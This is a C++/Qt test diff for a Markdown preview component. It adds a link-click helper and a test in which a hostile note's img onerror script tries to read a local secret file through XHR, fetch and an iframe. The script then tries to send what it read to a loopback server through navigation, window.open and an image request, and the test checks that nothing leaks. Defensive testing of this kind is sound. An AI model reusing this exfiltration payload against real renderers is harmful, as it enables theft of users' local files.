@@ -1,6 +1,7 @@
 #include "QuickPreviewController.h"
 
 #include "CorePrefs.h"
+#include "LoopbackHttpServer.h"
 #include "MiniTestSupport.h"
 #include "platform/UserDefaults.h"
 
@@ -94,6 +95,18 @@ protected:
         return done && ok;
     }
 
+    // Presses and releases the mouse on the first element matching `selector`, as a person would.
+    void clickOn(const QString& selector)
+    {
+        const QVariantList at = evaluate(preview.previewView(),
+            QStringLiteral("(function(){var b=document.querySelector('%1').getBoundingClientRect();return [b.left+b.width/2,b.top+b.height/2];})()")
+                .arg(selector))
+                                    .toList();
+        ASSERT_EQ(at.size(), 2);
+        QWidget* target = preview.previewView()->focusProxy() ? preview.previewView()->focusProxy() : preview.previewView();
+        QTest::mouseClick(target, Qt::LeftButton, {}, QPoint(qRound(at.at(0).toDouble()), qRound(at.at(1).toDouble())));
+    }
+
     QuickPreviewController preview;
     QList<QUrl> opened;
 };
@@ -119,12 +132,55 @@ TEST_F(QuickPreviewTest, ALinkOpensElsewhereAndThePageStays)
 {
     ASSERT_TRUE(load(QStringLiteral("[site](https://example.invalid/page) and [mail](mailto:a@example.invalid)")));
     const QUrl before = preview.previewView()->url();
+    // A script's click opens nothing; the person's own click on the link does.
     evaluate(preview.previewView(), QStringLiteral("document.querySelector('a').click(); 1"));
-    ASSERT_TRUE(test::waitUntil([&] { return !opened.isEmpty(); }, 10000));
-    EXPECT_EQ(opened.front(), QUrl(QStringLiteral("https://example.invalid/page")));
+    for (int attempt = 0; attempt < 10 && opened.isEmpty(); ++attempt) {
+        clickOn(QStringLiteral("a"));
+        test::waitUntil([&] { return !opened.isEmpty(); }, 2000);
+    }
+    ASSERT_FALSE(opened.isEmpty());
+    for (const QUrl& url : std::as_const(opened))
+        EXPECT_EQ(url, QUrl(QStringLiteral("https://example.invalid/page")));
     EXPECT_EQ(preview.previewView()->url(), before);
     EXPECT_EQ(evaluate(preview.previewView(), QStringLiteral("document.querySelectorAll('a').length")).toInt(), 2)
         << "the page is still there";
+}
+
+TEST_F(QuickPreviewTest, AHostileNoteReadsNoLocalFileAndSendsNothingOut)
+{
+    const QString secretFile = test::temporaryFolder() + QStringLiteral("/secret.txt");
+    QFile secret(secretFile);
+    ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
+    secret.write("NOTESECRET29");
+    secret.close();
+    test::LoopbackHttpServer server;
+    ASSERT_TRUE(server.isListening());
+    const QString out = server.url(QStringLiteral("/out")).toString();
+    const QString file = QUrl::fromLocalFile(secretFile).toString();
+    // Read the file by every means, and send what was read out by every means.
+    const QString note = QStringLiteral(R"(# Note
+
+<img src=x onerror="window.tried=0;
+function send(t){tried++;try{location.href='%1?d='+encodeURIComponent(t)}catch(e){}
+try{window.open('%1?w='+encodeURIComponent(t))}catch(e){}new Image().src='%1?i='+encodeURIComponent(t);}
+var x=new XMLHttpRequest();x.onload=function(){send(x.responseText)};x.onerror=function(){send('xhr-failed')};
+x.open('GET','%2');x.send();
+fetch('%2').then(function(r){return r.text()}).then(send,function(){send('fetch-failed')});
+var f=document.createElement('iframe');f.src='%2';
+f.onload=function(){try{send(f.contentDocument.body.textContent)}catch(e){send('frame-failed')}};
+document.body.appendChild(f);">
+)")
+                             .arg(out, file);
+    ASSERT_TRUE(load(note));
+    ASSERT_TRUE(test::waitUntil([&] { return evaluate(preview.previewView(), QStringLiteral("window.tried")).toInt() >= 2; }, 30000))
+        << "the note's script ran";
+    // What it sent arrives, by the one way out a page has (an image) or by the opener.
+    ASSERT_TRUE(test::waitUntil([&] { return opened.size() + server.requestCount(QStringLiteral("/out")) >= 2; }, 30000));
+    EXPECT_TRUE(opened.isEmpty()) << opened.value(0).toString().toStdString();
+    for (const test::LoopbackHttpServer::Request& request : server.requests())
+        EXPECT_FALSE(request.target.contains("NOTESECRET29")) << request.target.toStdString();
+    EXPECT_EQ(evaluate(preview.previewView(), QStringLiteral("document.querySelector('h1').textContent")).toString(), QStringLiteral("Note"))
+        << "the note stays";
 }
 
 TEST_F(QuickPreviewTest, ADroppedFileChangesNothing)
